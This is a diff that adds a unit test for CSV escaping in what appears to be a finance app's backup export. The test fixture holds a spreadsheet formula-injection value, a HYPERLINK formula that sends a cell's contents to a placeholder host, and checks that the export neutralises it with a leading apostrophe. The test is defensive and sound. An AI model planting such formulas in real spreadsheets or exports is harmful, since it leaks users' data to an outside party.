@@ -54,6 +54,16 @@ describe('buildBackupPackage', () => {
     expectCsvMatches(byName.get(`${name}.csv`), dump[name] as object[], table);
   });
 
+  it('writes a text a spreadsheet would run with a leading apostrophe, in the CSV only', () => {
+    const link = '=HYPERLINK("https://contoh.invalid/?d="&A1,"Klik")';
+    const row = { id: 1, type: 'expense', title: link, amount: -2500, category: '@kas', wallet_id: 'wallet_cash', created_at: 't' };
+    const read = readZipWithPython(buildBackupPackage({ transactions: [row], format: 'sarovina-native-finance-v3' }, now).bytes);
+    const [header, fields] = read.find((e) => e.name === 'transactions.csv')!.records!;
+    const field = (c: string) => fields![header!.indexOf(c)];
+    expect([field('title'), field('category'), field('amount')]).toEqual([`'${link}`, "'@kas", '-2500.0']);
+    expect(JSON.parse(read.find((e) => e.name === 'portable-data.json')!.text).transactions).toEqual([row]);
+  });
+
   it('leaves the reminder repeat fields out of reminders.csv', () => {
     const csv = byName.get('reminders.csv')!;
     expect(csv.text).not.toContain('weekly');
